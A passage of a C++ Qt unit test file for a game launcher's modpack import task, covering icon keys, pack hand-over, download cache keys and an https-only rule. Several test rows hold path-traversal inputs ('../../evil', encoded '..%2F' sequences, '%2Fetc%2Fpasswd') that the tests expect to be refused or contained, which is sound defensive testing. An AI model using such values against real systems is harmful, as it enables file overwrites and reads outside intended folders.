        QTest::newRow("default key") << QStringLiteral("default") << QStringLiteral("default") << QStringList()
                                     << QStringLiteral("default") << QStringList();
    }

    void packIconIsAdoptedBesideTheUsersIcons()
    {
        QFETCH(QString, packKey);
        QFETCH(QString, taskKey);
        QFETCH(QStringList, userIcons);
        QFETCH(QString, expectedKey);
        QFETCH(QStringList, icons);
        makeFixture();
        const QString iconsFolder = m_fixture->path(QStringLiteral("icons"));
        for (const QString &icon : userIcons)
            QVERIFY(TestFiles::write(iconsFolder + QLatin1Char('/') + icon, "the user's"));
        const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"), "[General]\niconKey=" + packKey.toUtf8() + "\n"),
                                     fileEntry(QStringLiteral("icon.png"), "pack image")});
        QVERIFY(!zip.isEmpty());

        InstanceImportTask task(QUrl::fromLocalFile(zip), false);
        prepare(task);
        // Comes after prepare(), which would set the key back to "default".
        task.setIconKey(taskKey);
        TaskEndRecorder ends(&task);
        task.start();
        QTRY_VERIFY(ends.ended());
        QVERIFY2(task.wasSuccessful(), qPrintable(task.failReason()));
        // The key has to agree in two places: on the task, for whoever reads it after the import,
        // and in the saved instance.cfg.
        QCOMPARE(task.iconKey(), expectedKey);
        QCOMPARE(stagedValue(QStringLiteral("iconKey")).toString(), expectedKey);
        QCOMPARE(TestFiles::filesBelow(iconsFolder), icons);
        for (const QString &icon : userIcons)
            QCOMPARE(TestFiles::read(iconsFolder + QLatin1Char('/') + icon), QByteArray("the user's"));
    }

    // The key becomes a file name in the icon folder, so one that is more than a plain name is
    // refused. That covers a harmless looking sub-folder and a bare "..", which contains no
    // separator.
    void iconKeyThatIsAPathFails_data()
    {
        QTest::addColumn<QString>("packKey");
        QTest::newRow("climbs") << QStringLiteral("../../evil");
        QTest::newRow("absolute") << QStringLiteral("/tmp/evil");
        QTest::newRow("folder") << QStringLiteral("icons/evil");
        QTest::newRow("dot dot") << QStringLiteral("..");
    }

    void iconKeyThatIsAPathFails()
    {
        QFETCH(QString, packKey);
        makeFixture();
        const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"), "[General]\niconKey=" + packKey.toUtf8() + "\n"),
                                     fileEntry(QStringLiteral("icon.png"), "pack image")});
        QVERIFY(!zip.isEmpty());
        const QStringList before = TestFiles::filesBelow(m_fixture->path(QString()));
        InstanceImportTask task(QUrl::fromLocalFile(zip), false);
        const QString failure = runImport(task);
        // The message names both the key and the file it comes from, so the pack's author can find
        // the line.
        QVERIFY2(failure.contains(packKey) && failure.contains(QStringLiteral("instance.cfg")), qPrintable(failure));
        // Only the staging folder, which the staging wrapper removes, holds anything new.
        QStringList after = TestFiles::filesBelow(m_fixture->path(QString()));
        // By this point the archive has been unpacked, so new files in the staging folder are
        // expected and taken out of the listing. A file elsewhere, such as an image copied along
        // the key's path, would remain and fail the comparison.
        after.removeIf([](const QString &path) { return path.startsWith(QLatin1String("instances/.tmp/import/")); });
        QCOMPARE(after, before);
    }

    void handOverReceivesPackData()
    {
        makeFixture();
        // Installed before the import starts. Without it the pack would end with the "not
        // supported yet" reason.
        RecordingHandOver handOver;
        const QString zip = makeZip({fileEntry(QStringLiteral("manifest.json"), "{}"),
                                     fileEntry(QStringLiteral("overrides/icon.png"), "flame image")});
        QVERIFY(!zip.isEmpty());
        // What a pack page knows about the pack. The three keys come out of the request as packId,
        // packVersionId and overrideId.
        auto extra = std::make_shared<QMap<QString, QString>>();
        extra->insert(QStringLiteral("pack_id"), QStringLiteral("123"));
        extra->insert(QStringLiteral("pack_version_id"), QStringLiteral("456"));
        extra->insert(QStringLiteral("original_instance_id"), QStringLiteral("inst"));
        InstanceImportTask task(QUrl::fromLocalFile(zip), true, nullptr, extra);
        QCOMPARE(runImport(task), QString());

        QCOMPARE(handOver.requests.size(), 1);
        const PackHandOverRequest &request = handOver.requests.first();
        QCOMPARE(request.kind, PackKind::Flame);
        QCOMPARE(request.packId, QStringLiteral("123"));
        QCOMPARE(request.packVersionId, QStringLiteral("456"));
        QCOMPARE(request.overrideId, QStringLiteral("inst"));
        // The constructor's second argument, passed on unchanged.
        QVERIFY(request.trustedSource);
        QCOMPARE(request.stagingPath, m_staging);
        // The creation step's names and icon come from the import.
        QCOMPARE(handOver.task->modifiedName(), QStringLiteral("Pack"));
        QCOMPARE(handOver.task->baseVersion(), QStringLiteral("1.2"));
        // The key for a handed-over pack is built from the kind, the full name with its version,
        // and a fixed ending, so "Pack" and "1.2" give "Flame_Pack 1.2_Icon". The image is found
        // in the pack's overrides folder.
        QCOMPARE(handOver.task->iconKey(), QStringLiteral("Flame_Pack 1.2_Icon"));
        QCOMPARE(TestFiles::read(m_fixture->path(QStringLiteral("icons/Flame_Pack 1.2_Icon.png"))), QByteArray("flame image"));
        // What the creation step decided about replacing an instance comes back, and its warnings.
        QVERIFY(task.overrideExisting());
        QCOMPARE(task.overrideId(), QStringLiteral("older"));
        QVERIFY(task.warningList().contains(QStringLiteral("The pack lists mods/a.jar twice")));
    }

    void handOverFailurePassesOn()
    {
        makeFixture();
        RecordingHandOver handOver;
        handOver.succeed = false;
        const QString zip = makeZip({fileEntry(QStringLiteral("bin/modpack.jar"), "jar")});
        QVERIFY(!zip.isEmpty());
        InstanceImportTask task(QUrl::fromLocalFile(zip), false);
        // The creation step's reason is passed on word for word, with nothing put in front of it.
        QCOMPARE(runImport(task), QStringLiteral("The pack index is broken"));
        QCOMPARE(handOver.requests.size(), 1);
        QCOMPARE(handOver.requests.first().kind, PackKind::Technic);
        // A Technic pack gets the full name, version included, while the Flame pack in the test
        // above gets "Pack" and the version separately.
        QCOMPARE(handOver.task->modifiedName(), QStringLiteral("Pack 1.2"));
        QVERIFY(!task.overrideExisting());
    }

    void cacheKeyStaysInTheCache_data()
    {
        QTest::addColumn<QString>("url");
        QTest::addColumn<QString>("key");
        // The key is the host, a slash and the decoded path, which has a slash of its own, hence
        // the double one. A harmless segment is stored decoded: %20 becomes a space.
        QTest::newRow("plain") << QStringLiteral("https://host.example/packs/a%20b.zip")
                               << QStringLiteral("host.example//packs/a b.zip");
        // A segment that decodes to ".." is written in encoded form, dots included, so it is an
        // ordinary folder name. The last segment, x.zip, is harmless and keeps its plain dot.
        QTest::newRow("encoded dots") << QStringLiteral("https://host.example/packs/%2e%2e/%2E%2E/x.zip")
                                      << QStringLiteral("host.example//packs/%2E%2E/%2E%2E/x.zip");
        // The whole tail is one segment that decodes to "../../x.zip". Since it contains a
        // separator it is encoded throughout, so even the dot of ".zip" becomes %2E, unlike in the
        // row above. A backslash is treated the same way in the next row.
        QTest::newRow("encoded separators") << QStringLiteral("https://host.example/..%2F..%2Fx.zip")
                                            << QStringLiteral("host.example//%2E%2E%2F%2E%2E%2Fx%2Ezip");
        QTest::newRow("encoded backslash") << QStringLiteral("https://host.example/a/..%5C..%5Cx")
                                           << QStringLiteral("host.example//a/%2E%2E%5C%2E%2E%5Cx");
        QTest::newRow("encoded absolute") << QStringLiteral("https://host.example/%2Fetc%2Fpasswd")
                                          << QStringLiteral("host.example//%2Fetc%2Fpasswd");
    }

    void cacheKeyStaysInTheCache()
    {
        QFETCH(QString, url);
        QFETCH(QString, key);
        QTemporaryDir cache;
        QVERIFY(cache.isValid());
        const auto made = InstanceImportTask::cacheKeyFor(QUrl(url), cache.path());
        // The result holds either a key or an error. The error is read just when there is no key,
        // and the key is dereferenced after this check.
        QVERIFY2(made, qPrintable(made ? QString() : made.error()));
        QCOMPARE(*made, key);
    }

    void linkIsDownloadedIntoTheCache()
    {
        makeFixture();
        const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"), "[General]\nname=Remote\n")});
        QVERIFY(!zip.isEmpty());
        TestHttpServer server;
        QVERIFY2(server.isListening(), qPrintable(server.errorString()));
        // Decoded, this is /packs/../../../evil.zip. Below the cache the steps would leave packs,
        // the host's folder and the cache folder, ending at evil.zip in the fixture's root, which
        // is the place checked below.
        const QString hostilePath = QStringLiteral("/packs/..%2F..%2F..%2Fevil.zip");
        server.on(hostilePath, TestHttpReply::ok(TestFiles::read(zip)));

        // Must be in place before the import starts, since the task finds cache and network
        // through the installed services and not through an argument.
        const Downloads downloads(*m_fixture);
        const QString cacheFolder = downloads.cacheFolder;

        InstanceImportTask task(server.url(hostilePath), false);
        QCOMPARE(runImport(task), QString());
        QCOMPARE(server.hits(hostilePath), 1);
        // The trailing slash matters: without it a sibling such as "cache2" would pass as well.
        QVERIFY2(task.archiveFile().startsWith(cacheFolder + QLatin1Char('/')), qPrintable(task.archiveFile()));
        QVERIFY(QFileInfo(task.archiveFile()).isFile());
        QVERIFY(!QFileInfo::exists(m_fixture->path(QStringLiteral("evil.zip"))));
        QCOMPARE(stagedValue(QStringLiteral("name")).toString(), QStringLiteral("Pack 1.2"));
    }

    void modrinthPackIdComesFromTheLink_data()
    {
        QTest::addColumn<QString>("path");
        QTest::addColumn<QString>("packId");
        // The id is the path segment after "data", here AbCd12. A link of another shape gives an
        // empty id, and the pack is imported all the same.
        QTest::newRow("project link") << QStringLiteral("/data/AbCd12/versions/v1/pack.mrpack") << QStringLiteral("AbCd12");
        QTest::newRow("other link") << QStringLiteral("/files/pack.mrpack") << QString();
    }

    void modrinthPackIdComesFromTheLink()
    {
        QFETCH(QString, path);
        QFETCH(QString, packId);
        makeFixture();
        RecordingHandOver handOver;
        const QString zip = makeZip({fileEntry(QStringLiteral("modrinth.index.json"), "{}")});
        QVERIFY(!zip.isEmpty());
        TestHttpServer server;
        QVERIFY2(server.isListening(), qPrintable(server.errorString()));
        server.on(path, TestHttpReply::ok(TestFiles::read(zip)));
        const Downloads downloads(*m_fixture);

        // No extra data is passed, so an id in the request can come from the link alone. For the
        // same reason the instance to replace stays empty.
        InstanceImportTask task(server.url(path), false);
        QCOMPARE(runImport(task), QString());
        QCOMPARE(handOver.requests.size(), 1);
        QCOMPARE(handOver.requests.first().kind, PackKind::Modrinth);
        QCOMPARE(handOver.requests.first().packId, packId);
        QVERIFY(handOver.requests.first().overrideId.isEmpty());
    }

    // A pack page hands its archive's address over as trusted: only https is fetched (http only
    // to this machine). The network goes through a loopback proxy that records what it is asked
    // and forwards nothing.
    void packAddressMustBeHttps_data()
    {
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("trusted");
        // Plain http is refused for a remote host whether the address comes from a pack page or
        // was typed in. The flag makes no difference to this rule, and another scheme such as ftp
        // fares no better.
        QTest::newRow("http from a pack page") << QStringLiteral("http://cdn.example/pack.mrpack") << true;
        QTest::newRow("http typed by the user") << QStringLiteral("http://cdn.example/pack.zip") << false;
        QTest::newRow("ftp") << QStringLiteral("ftp://cdn.example/pack.zip") << true;
    }

    void packAddressMustBeHttps()
    {
        QFETCH(QString, address);
        QFETCH(bool, trusted);
        makeFixture();
        RecordingHandOver handOver;
        // Not const as in the other tests, because the proxy is set on its network manager.
        Downloads downloads(*m_fixture);
        TestHttpProxy proxy;
        QVERIFY(proxy.isListening());
        downloads.network.setProxy(QNetworkProxy(QNetworkProxy::HttpProxy, QStringLiteral("127.0.0.1"), proxy.port()));

        InstanceImportTask task(QUrl(address), trusted);
        const QString reason = runImport(task);
        QVERIFY2(reason.contains(QStringLiteral("only https")), qPrintable(reason));
        QVERIFY(reason.contains(address));
        // The address has to be refused before the network is used. Had a request been sent and
        // failed, the reason might look similar, but the proxy would have recorded it.
        QCOMPARE(proxy.requests(), QStringList());
        QVERIFY(handOver.requests.isEmpty());
    }

    void failedDownloadFails()
    {
        makeFixture();
        TestHttpServer server;
        QVERIFY2(server.isListening(), qPrintable(server.errorString()));
        const Downloads downloads(*m_fixture);

        // No reply is set up for this path. The reason is left open and just has to be present,
        // and nothing may have been staged.
        InstanceImportTask task(server.url(QStringLiteral("/missing.zip")), false);
        QVERIFY(!runImport(task).isEmpty());
        QVERIFY(TestFiles::filesBelow(m_staging).isEmpty());
    }
};

// No GUI application is created. The import, the icon copying and the hand-over therefore have to
// work with a QCoreApplication alone.
QTEST_GUILESS_MAIN(InstanceImportTaskTest)
#include "InstanceImportTaskTest.moc"
